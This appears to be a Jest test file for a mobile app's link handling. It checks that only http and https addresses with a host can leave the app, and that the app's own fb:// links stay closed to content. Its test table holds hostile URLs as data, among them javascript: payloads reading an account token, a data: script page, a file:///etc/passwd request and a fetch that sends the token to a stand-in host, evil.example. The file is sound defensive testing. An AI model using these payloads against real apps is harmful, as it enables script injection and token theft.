/*
 * Runs one table of addresses along three ways out of the app (the in-app browser, the system
 * opener and a content link) and checks that only http and https addresses with a host get
 * through. The page presenter and expo-linking are mocked, so their call counts show what would
 * have left. A second group covers links the app builds itself, which may also use the fb scheme,
 * and checks that content cannot use it.
 */
import * as Linking from 'expo-linking';

import { openLink, processUrl } from '../links';
import { openInAppBrowser } from './inAppBrowser';
import {
  canOpenOwnAppLink,
  canOpenSystemLink,
  openOwnAppLink,
  openSystemLink,
} from './systemLinks';
import { presentWebPage } from './webPagePresenter';

jest.mock('./webPagePresenter', () => ({ presentWebPage: jest.fn(() => Promise.resolve()) }));
// canOpenURL says yes to everything, so a false in these tests comes from the app's own scheme
// check, not from the phone.
jest.mock('expo-linking', () => ({
  openURL: jest.fn(() => Promise.resolve(true)),
  canOpenURL: jest.fn(() => Promise.resolve(true)),
  getInitialURL: jest.fn(() => Promise.resolve(null)),
}));

const browser = jest.mocked(presentWebPage);
const system = jest.mocked(Linking.openURL);
const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);

// Clears the recorded calls but keeps the implementations, so counts start at zero and the mocks
// still return promises.
beforeEach(() => jest.clearAllMocks());

// Each address, and whether it may leave the app.
const addresses: [url: string, opens: boolean][] = [
  ['https://www.vorn.example/actie?token=abc', true],
  ['http://localhost:8787/site/vorn/privacy-policy', true],
  ['HTTPS://VORN.EXAMPLE', true],
  ['  https://vorn.example/  ', true],
  ['javascript:alert(localStorage.account_token)', false],
  ['JavaScript:alert(1)//https://vorn.example', false],
  ['java\tscript:alert(1)', false],
  ['\u0001javascript:alert(1)', false],
  ['data:text/html,<script>alert(1)</script>', false],
  ['file:///etc/passwd', false],
  ['intent://scan/#Intent;scheme=zxing;end', false],
  ['vbscript:msgbox', false],
  ['blob:https://vorn.example/1234', false],
  ['https:/vorn.example', false],
  ['https://', false],
  ['//vorn.example/pad', false],
  ['', false],
];

describe.each(addresses)('%j', (url, opens) => {
  it(opens ? 'opens in the in-app browser' : 'is dropped by the in-app browser', async () => {
    await openInAppBrowser(url);
    expect(browser).toHaveBeenCalledTimes(opens ? 1 : 0);
    if (opens) expect(browser.mock.calls[0][0]).toBe(url.trim());
    expect(warn).toHaveBeenCalledTimes(opens ? 0 : 1);
  });

  it(opens ? 'goes to the system opener' : 'is refused by the system opener', async () => {
    await expect(canOpenSystemLink(url)).resolves.toBe(opens);
    await openSystemLink(url);
    expect(system).toHaveBeenCalledTimes(opens ? 1 : 0);
  });

  it(opens ? 'opens as a link' : 'is dropped as a link', async () => {
    openLink(processUrl(url, 'vorn', 'https://www.vorn.example'));
    // openLink is not awaited, so a zero timer lets pending promise callbacks run before the
    // count; otherwise a refused address could pass simply because nothing had happened yet.
    await new Promise((resolve) => setTimeout(resolve, 0));
    expect(browser).toHaveBeenCalledTimes(opens ? 1 : 0);
  });
});

it('names only the scheme of a refused address in the log', async () => {
  await openInAppBrowser('javascript:fetch("https://evil.example/?t="+localStorage.account_token)');
  expect(warn).toHaveBeenCalledWith(expect.stringContaining('javascript:'));
  expect(String(warn.mock.calls[0][0])).not.toContain('evil');
});

describe("the app's own social app links", () => {
  it.each([
    // The app's Facebook page links on iOS and Android open the app.
    ['fb://page/?id=123', true],
    ['fb://facewebmodal/f?href=https%3A%2F%2Fwww.facebook.com%2Fvorn', true],
    ['https://www.facebook.com/vorn', true],
    ['FB://page/?id=1', true],
    // Other schemes stay refused even for the app's own links.
    ['javascript:alert(1)', false],
    ['intent://scan/#Intent;scheme=fb;end', false],
    ['fb:', false],
  ])('%s opens: %s', async (url, opens) => {
    // 'fb:' has no '://' with something after it, so it is judged as a web address and refused;
    // the intent row has fb only in its fragment, while the scheme is read from the start.
    await expect(canOpenOwnAppLink(url)).resolves.toBe(opens);
    await openOwnAppLink(url);
    expect(system).toHaveBeenCalledTimes(opens ? 1 : 0);
  });

  it('are never opened from content', async () => {
    await expect(canOpenSystemLink('fb://page/?id=123')).resolves.toBe(false);
    await openSystemLink('fb://page/?id=123');
    openLink(processUrl('fb://page/?id=123', 'vorn', 'https://www.vorn.example'));
    await new Promise((resolve) => setTimeout(resolve, 0));
    expect(system).not.toHaveBeenCalled();
    expect(browser).not.toHaveBeenCalled();
  });
});
